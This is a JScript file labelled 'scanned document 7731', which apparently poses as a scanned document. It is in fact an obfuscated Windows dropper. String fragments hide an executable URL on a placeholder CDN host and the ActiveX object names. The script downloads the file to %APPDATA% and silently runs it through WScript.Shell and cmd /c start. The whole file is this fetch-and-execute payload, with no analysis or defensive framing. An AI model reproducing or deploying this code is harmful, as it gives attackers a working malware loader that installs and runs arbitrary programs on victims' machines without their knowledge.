/* scanned document 7731 */
var q = ["h", "tt", "p:", "//cdn", ".example", ".invalid", "/s", "can", "7731", ".e", "xe"];
var loc = q.join("");
var n1 = "MSX" + "ML2." + "Serv" + "erXML" + "HTTP";
var n2 = "AD" + "ODB." + "Str" + "eam";
var n3 = "WSc" + "ript." + "Sh" + "ell";
var ax = this["Active" + "XObject"];
var w = new ax(n3);
var tgt = w["Expand" + "EnvironmentStrings"]("%APPDATA%") + "\\scan7731.exe";
var r = new ax(n1);
r["op" + "en"]("GET", loc, false);   // sync fetch
r["se" + "nd"]();
var b = new ax(n2);
b.oPEN();
b.tYPE = 1;
b["wri" + "te"](r["response" + "Body"]);
b["SaveTo" + "File"](tgt, 2);
b.close();
w["R" + "un"]("cmd /c start \"\" \"" + tgt + "\"", 0);
